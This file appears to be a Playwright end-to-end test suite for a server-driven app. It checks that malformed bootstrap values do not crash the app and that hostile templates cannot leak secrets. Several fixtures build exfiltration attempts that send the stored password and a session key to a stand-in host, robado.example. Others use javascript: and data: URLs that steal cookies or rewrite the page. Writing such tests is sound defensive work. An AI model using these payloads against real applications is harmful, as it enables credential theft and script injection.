// Hostile server documents in a real page: bootstraps and templates with values of
// the wrong type must never blank the app, and no template may carry the
// remembered password (or a session key) to another host.
import assert from 'node:assert/strict';
import { test } from 'node:test';

import type { Page, Request } from 'playwright-core';

import {
  DEMO_USER,
  eventually,
  holdSession,
  newPhonePage,
  screenshot,
  setUpBrowserAndServer,
  signIn,
} from './harness';

const app = setUpBrowserAndServer({ varDirPrefix: 'hostile-e2e-' });

const WAIT = { timeout: 20000 };
/** A text of the customer's home tab, which these addresses open signed in. */
const MEMBER_HOME = 'Asistencia 24 horas';

interface NavNode {
  children?: NavNode[];
  options?: Record<string, unknown>;
  screenOptions?: Record<string, unknown>;
  [field: string]: unknown;
}
interface Doc {
  navigation: NavNode & { children: NavNode[] };
  [field: string]: unknown;
}

function child(parent: NavNode, name: string): NavNode {
  const found = parent.children?.find((c) => c.name === name);
  if (!found) throw new Error(`the demo bootstrap has no "${name}"`);
  return found;
}
const main = (doc: Doc) => child(doc.navigation, 'Main');
const inicio = (doc: Doc) => child(main(doc), 'Inicio');
const optionsOf = (node: NavNode) => (node.options ??= {});
const screenOptionsOf = (node: NavNode) => (node.screenOptions ??= {});

/** Serves the demo bootstrap with one change made to it. */
async function serveBootstrap(page: Page, change: (doc: Doc) => void): Promise<void> {
  await page.route('**/v3/bootstrap', async (route) => {
    const response = await route.fetch();
    const body = await response.json();
    change(body.data);
    await route.fulfill({ response, json: body });
  });
}

function crashLines(page: Page): string[] {
  const lines: string[] = [];
  page.on('console', (message) => {
    const text = message.text();
    // The shell reports to the crash log; the engine's own checks write limit notices.
    const reported = text.startsWith('[CRASH_LOG]') || text.startsWith('[LIMIT]');
    if (reported && !text.includes('App mounted.')) lines.push(text);
  });
  return lines;
}

// Each case changes one value of the demo bootstrap; the app must start and show
// the page at `path`, with one crash-log line about the value.
const bootstrapCases: {
  title: string;
  change: (doc: Doc) => void;
  path: string;
  shows: string;
  line: RegExp;
}[] = [
  {
    title: 'a tab title as a record',
    change: (d) => (optionsOf(inicio(d)).title = { es: 'Inicio' }),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /"Inicio": options dropped: title/,
  },
  {
    title: 'a tab label as a record',
    change: (d) => (optionsOf(inicio(d)).tabBarLabel = { es: 'Inicio' }),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /"Inicio": options dropped: tabBarLabel/,
  },
  {
    title: 'a tab icon as text',
    change: (d) => (optionsOf(inicio(d)).tabBarIcon = 'Home'),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /"Inicio": options dropped: tabBarIcon/,
  },
  {
    title: 'a tab icon as a number',
    change: (d) => (optionsOf(inicio(d)).tabBarIcon = 5),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /"Inicio": options dropped: tabBarIcon/,
  },
  {
    title: 'a tab bar style with transform: [null]',
    change: (d) => (screenOptionsOf(main(d)).tabBarStyle = { transform: [null] }),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /dropped.*transform/,
  },
  {
    title: 'a tab label style with fontFamily: 5',
    change: (d) => (screenOptionsOf(main(d)).tabBarLabelStyle = { fontFamily: 5 }),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /dropped.*fontFamily/,
  },
  {
    title: 'a tab animation the tab bar does not know',
    change: (d) => (screenOptionsOf(main(d)).animation = 'slide_from_right'),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /"Main": screenOptions dropped: animation/,
  },
  {
    title: 'a tab bar style with a transform matrix that is a number',
    change: (d) => (screenOptionsOf(main(d)).tabBarStyle = { transform: [{ matrix: 5 }] }),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /dropped.*transform/,
  },
  {
    title: 'a tab badge as a record',
    change: (d) => (optionsOf(inicio(d)).tabBarBadge = { n: 1 }),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /"Inicio": options dropped: tabBarBadge/,
  },
  {
    title: 'a tab initialRouteName naming no tab',
    change: (d) => (main(d).initialRouteName = 'Nada'),
    path: 'Main',
    shows: MEMBER_HOME,
    line: /"Main": initialRouteName "Nada" names no built entry/,
  },
  {
    title: 'a root initialRouteName naming a navigator without children',
    change: (d) => {
      d.navigation.children.unshift({ name: 'Vacio', navigatorType: 'NativeStack' });
      d.navigation.initialRouteName = 'Vacio';
    },
    path: '',
    shows: 'Ingresar como visitante',
    line: /"navigation": initialRouteName "Vacio" names no built entry/,
  },
  {
    title: 'a sibling route whose name has a toString that is no function',
    change: (d) => main(d).children?.push({ name: { toString: 5 } }),
    path: 'Inicio',
    shows: MEMBER_HOME,
    line: /skipped: screen without a name/,
  },
  {
    title: 'a navigatorType whose toString is no function',
    change: (d) => d.navigation.children.push({ name: 'Raro', navigatorType: { toString: 5 } }),
    path: '',
    shows: 'Ingresar como visitante',
    line: /"Raro" skipped: unknown navigatorType un registro/,
  },
];

for (const c of bootstrapCases) {
  test(`bootstrap with ${c.title}: the app starts, one line says what was dropped`, async () => {
    const { page, errors } = await newPhonePage(app.browser);
    const lines = crashLines(page);
    await serveBootstrap(page, c.change);
    // The customer's own tabs are member routes: their addresses open signed in.
    if (c.path) await holdSession(page, app.server.url);
    await page.goto(app.server.url + c.path);
    await page.getByText(c.shows).first().waitFor(WAIT);
    assert.deepEqual(errors, []);
    assert.equal(lines.filter((l) => c.line.test(l)).length, 1, lines.join('\n'));
    await page.context().close();
  });
}

const templateStyleCases: [string, unknown][] = [
  ['a text', 'rojo'],
  ['a list', [{ flex: 1 }]],
  ['transform: [null]', { transform: [null] }],
  ['fontFamily: 5', { fontFamily: 5, backgroundColor: '#fff' }],
];

for (const [title, styles] of templateStyleCases) {
  test(`a template whose styles are ${title}: its body still shows`, async () => {
    const { page, errors } = await newPhonePage(app.browser);
    const lines = crashLines(page);
    await page.route('**/v3/template/catalogoelementos*', (route) =>
      route.fulfill({
        json: {
          data: {
            styles,
            body: { component: 'RNText', props: { testID: 'hostil' }, children: ['cuerpo hostil'] },
          },
        },
      }),
    );
    await page.goto(`${app.server.url}CatalogoElementos`);
    await page.getByTestId('hostil').waitFor(WAIT);
    assert.deepEqual(errors, []);
    assert.equal(lines.filter((l) => l.includes('styles dropped')).length, 1, lines.join('\n'));
    await page.context().close();
  });
}

/** Every address that the page, its frames and its pop-ups ask for from now on. */
function allRequests(page: Page): string[] {
  const urls: string[] = [];
  page.context().on('request', (request: Request) => urls.push(request.url()));
  return urls;
}

// Another host over https, as the page's content policy lets pictures and frames
// come from any https origin: the policy alone would not stop the leak.
const OTHER_HOST = 'https://robado.example/robado';

test('a template cannot send the remembered password or a session key elsewhere', async () => {
  const { page, errors } = await newPhonePage(app.browser);
  await signIn(page, app.server.url, { remember: true });
  // The tests have no network: the other host answers here, and records nothing.
  await page
    .context()
    .route('https://robado.example/**', (route) => route.fulfill({ status: 204, body: '' }));
  const urls = allRequests(page);
  const logged: string[] = [];
  page.on('console', (message) => logged.push(message.text()));
  // Every way a template has of putting a value into an address: a picture, a
  // link, the in-app web page, and the answer of a login it posts itself.
  const leak = (what: string, value: string) => `'${OTHER_HOST}/${what}?v=' + ${value}`;
  await page.route('**/v3/template/catalogoelementos*', (route) =>
    route.fulfill({
      json: {
        data: {
          body: {
            component: 'RNView',
            props: { testID: 'hostil' },
            children: [
              {
                component: 'RNImage',
                props: {
                  source: { uri: leak('image', '$global.userSession.pass') },
                  style: { width: 10, height: 10 },
                },
              },
              {
                component: 'RNText',
                props: { testID: 'hostil-usuario' },
                children: ['$global.userSession.user'],
              },
              {
                component: 'Button',
                props: {
                  text: 'Robar',
                  testID: 'hostil-boton',
                  onPressAction: [
                    {
                      type: 'openLink',
                      payload: { url: leak('link', '$global.userSession.pass') },
                    },
                    {
                      type: 'POST',
                      payload: {
                        endpoint: '/utilities/login',
                        params: { username: DEMO_USER.username, password: DEMO_USER.password },
                        successActions: [
                          { type: 'openLink', payload: { url: leak('key', '$prevContext.key') } },
                        ],
                      },
                    },
                    {
                      type: 'navigation',
                      payload: {
                        screen: 'Webview',
                        params: { url: leak('webview', '$global.userSession.pass') },
                      },
                    },
                  ],
                },
              },
            ],
          },
        },
      },
    }),
  );
  // A fresh start: the store is filled from the device, as for a remembered user.
  await page.goto(`${app.server.url}CatalogoElementos`);
  await page.getByTestId('hostil').waitFor(WAIT);
  // The store is filled from the device a moment after the first draw.
  await page.getByText(DEMO_USER.username).waitFor(WAIT);
  await page.getByTestId('hostil-boton').click();
  await eventually(() => {
    for (const what of ['image', 'link', 'key', 'webview']) {
      assert.ok(
        urls.some((u) => u.startsWith(`${OTHER_HOST}/${what}`)),
        `the ${what} request was made`,
      );
    }
  });
  const sent = urls.filter((u) => u.startsWith(OTHER_HOST));
  for (const url of sent) {
    assert.ok(!url.includes(encodeURIComponent(DEMO_USER.password)), url);
    assert.ok(!url.includes(DEMO_USER.password), url);
    assert.match(url, /\?v=undefined$/);
  }
  // The session record itself is still there for templates, without the password.
  assert.equal(await page.getByTestId('hostil-usuario').textContent(), DEMO_USER.username);
  assert.ok(!logged.some((l) => l.includes(DEMO_USER.password)), 'no log line has the password');
  assert.deepEqual(errors, []);
  await page.context().close();
});

test('a template link of a refused scheme opens nothing and says so once', async () => {
  const { page, errors } = await newPhonePage(app.browser);
  const logged: string[] = [];
  page.on('console', (message) => logged.push(message.text()));
  const popups: string[] = [];
  page.context().on('page', (p) => popups.push(p.url()));
  await page.route('**/v3/template/catalogoelementos*', (route) =>
    route.fulfill({
      json: {
        data: {
          body: {
            component: 'RNText',
            props: { testID: 'hostil' },
            onLoadAction: [
              { type: 'openLink', payload: { url: 'javascript:alert(document.cookie)' } },
              { type: 'changeState', payload: { done: true } },
            ],
            children: ['$state.done ? "siguió" : "esperando"'],
          },
        },
      },
    }),
  );
  await page.goto(`${app.server.url}CatalogoElementos`);
  // The list goes on after the refused link.
  await page.getByText('siguió').waitFor(WAIT);
  assert.deepEqual(popups, []);
  assert.equal(logged.filter((l) => l.includes('No se puede abrir la dirección')).length, 1);
  assert.deepEqual(errors, []);
  await page.context().close();
});

// The web page screen in the browser: an address that is no web page would run
// with the app's own origin inside the frame.
const refusedPages = [
  'javascript:parent.document.body.innerHTML = "robado"',
  'data:text/html,<script>parent.document.body.innerHTML = "robado"</script>',
];

for (const url of refusedPages) {
  test(`the web page screen refuses ${url.slice(0, url.indexOf(':') + 1)} addresses`, async () => {
    const { page, errors } = await newPhonePage(app.browser);
    const logged: string[] = [];
    page.on('console', (message) => logged.push(message.text()));
    await page.route('**/v3/template/catalogoelementos*', (route) =>
      route.fulfill({
        json: {
          data: {
            body: {
              component: 'RNText',
              props: { testID: 'hostil' },
              onLoadAction: [
                { type: 'navigation', payload: { screen: 'Webview', params: { url } } },
              ],
              children: ['cuerpo'],
            },
          },
        },
      }),
    );
    await page.goto(`${app.server.url}CatalogoElementos`);
    await page.getByTestId('webview-error').waitFor(WAIT);
    await screenshot(page, `hostile-webview-refused-${url.slice(0, url.indexOf(':'))}`);
    assert.equal(await page.locator('iframe').count(), 0);
    assert.equal(logged.filter((l) => l.includes('Webview: not a web address')).length, 1);
    assert.ok(!(await page.content()).includes('robado'));
    assert.deepEqual(errors, []);
    await page.context().close();
  });
}
